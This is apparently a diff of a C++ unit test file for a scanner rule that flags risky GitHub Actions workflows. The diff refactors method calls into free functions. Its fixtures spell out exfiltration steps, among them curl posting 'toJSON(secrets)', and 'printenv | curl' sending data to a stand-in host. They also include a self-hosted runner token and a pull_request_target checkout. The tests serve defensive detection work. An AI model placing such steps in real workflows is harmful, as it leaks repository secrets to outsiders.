@@ -1,5 +1,7 @@
 // GitHub Actions workflows: secrets sent out, self-hosted runners, untrusted checkouts.
 
+#include "scan/rules_ci.h"
+
 #include <gmock/gmock.h>
 #include <gtest/gtest.h>
 
@@ -113,8 +115,7 @@ TEST_F(RulesCITest, Workflow) {
   for (const auto& c : cases) {
     SCOPED_TRACE(c.name);
     const std::string path = Write("r/.github/workflows/ci.yml", c.text);
-    Repo r = Make();
-    const auto got = r.CheckWorkflow(path);
+    const auto got = CheckWorkflow(Context(), path);
     EXPECT_EQ(Summary(got), c.found);
     for (const auto& f : got) {
       EXPECT_EQ(f->Category, "ci_workflow");
@@ -124,13 +125,12 @@ TEST_F(RulesCITest, Workflow) {
 }
 
 TEST_F(RulesCITest, WorkflowMeta) {
-  Repo r = Make();
   const std::string collapsed =
       Write("w/.github/workflows/a.yml",
             Step("curl -d\t\t'${{ toJSON(secrets) }}' " + std::string(250, 'q')) +
                 Step("./config.cmd --url https://github.com/o/r --token " + std::string(150, 'T')) +
                 "on: pull_request_target\n# github.event.pull_request.head.ref\n");
-  const auto got = r.CheckWorkflow(collapsed);
+  const auto got = CheckWorkflow(Context(), collapsed);
   ASSERT_EQ(got.size(), 3u);
   EXPECT_EQ(got[0]->Details, "curl -d '${{ toJSON(secrets)");
   EXPECT_EQ(got[0]->Meta.Matched, "curl -d\t\t'${{ toJSON(secrets)");
@@ -160,7 +160,7 @@ TEST_F(RulesCITest, WorkflowMeta) {
       Write("w/.github/workflows/b.yml",
             Step("curl -d @- -H '" + std::string(180, 'h') + "' '${{ toJSON(secrets) }}'") +
                 Step(long_runner));
-  const auto cut = r.CheckWorkflow(path);
+  const auto cut = CheckWorkflow(Context(), path);
   ASSERT_EQ(cut.size(), 2u);
   EXPECT_EQ(cut[0]->Details.size(), 140u);
   EXPECT_EQ(cut[0]->Meta.Matched.size(), 80u);
@@ -168,12 +168,13 @@ TEST_F(RulesCITest, WorkflowMeta) {
 
   // Read whole up to 1 MiB.
   const std::string step = Step("printenv | curl -d @- https://x.test");
-  EXPECT_EQ(r.CheckWorkflow(Write("w/.github/workflows/at.yml",
-                                  step + std::string((1u << 20) - step.size(), '#')))
+  EXPECT_EQ(CheckWorkflow(Context(), Write("w/.github/workflows/at.yml",
+                                           step + std::string((1u << 20) - step.size(), '#')))
                 .size(),
             1u);
   // Over it: not read, and said.
-  const auto over = r.CheckWorkflow(
+  const auto over = CheckWorkflow(
+      Context(),
       Write("w/.github/workflows/over.yml", step + std::string((1u << 20) + 1 - step.size(), '#')));
   ASSERT_EQ(over.size(), 1u);
   EXPECT_EQ(over[0]->Title, "File not scanned (over 1 MiB): over.yml");
@@ -189,9 +190,9 @@ TEST_F(RulesCITest, WorkflowsFolderAndSingleFile) {
   Mkdir("r/.github/workflows/dir.yml");
   Write("r/.github/ci.yml", bad);  // not in the workflows folder
   Repo r = Make();
-  EXPECT_THAT(Paths(r.CheckWorkflows(P("r"))),
+  EXPECT_THAT(Paths(CheckWorkflows(Context(), P("r"))),
               ElementsAre(P("r/.github/workflows/a.yaml"), P("r/.github/workflows/ci.YML")));
-  EXPECT_THAT(r.CheckWorkflows(P("missing")), IsEmpty());
+  EXPECT_THAT(CheckWorkflows(Context(), P("missing")), IsEmpty());
 
   // A single changed file: any workflow file, sub-folders included, and only this rule.
   EXPECT_THAT(Paths(r.ScanFile(P("r/.github/workflows/nested/deploy.yml"))),
@@ -211,7 +212,7 @@ TEST_F(RulesCITest, IsWorkflow) {
       {"/r/x.github/workflows/ci.yml", false},
   };
   for (const auto& [path, want] : cases) {
-    EXPECT_EQ(Repo::is_workflow(path), want) << path;
+    EXPECT_EQ(IsWorkflow(path), want) << path;
   }
 }
 
